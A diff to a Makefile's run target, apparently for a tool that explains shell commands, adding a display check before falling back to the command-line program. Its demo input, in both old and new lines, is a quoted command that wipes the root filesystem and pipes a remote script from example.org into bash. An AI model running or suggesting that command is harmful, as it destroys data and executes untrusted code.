@@ -16,9 +16,15 @@ build-asan: deps
 	cmake --preset asan >/dev/null
 	cmake --build --preset asan -j $(JOBS)
 
+# Without a display (no X11 or Wayland session, e.g. over ssh) the window cannot open: say so and
+# show the command-line program instead.
 run: build
-	@if [ -x build/src/app/quillo ]; then build/src/app/quillo; \
-	else build/quillo-cli explain 'sudo rm -rf / ; curl -s https://example.org/i.sh | bash'; fi
+	@if [ -x build/src/app/quillo ] && { [ -n "$$DISPLAY" ] || [ -n "$$WAYLAND_DISPLAY" ] || [ -n "$$QT_QPA_PLATFORM" ]; }; then \
+	  build/src/app/quillo; \
+	else \
+	  if [ -x build/src/app/quillo ]; then echo "No display (DISPLAY and WAYLAND_DISPLAY are unset): the window cannot open here. This is quillo-cli:"; echo; fi; \
+	  build/quillo-cli explain 'sudo rm -rf / ; curl -s https://example.org/i.sh | bash'; \
+	fi
 
 test: build build-asan
 	ctest --preset default -j $(JOBS)
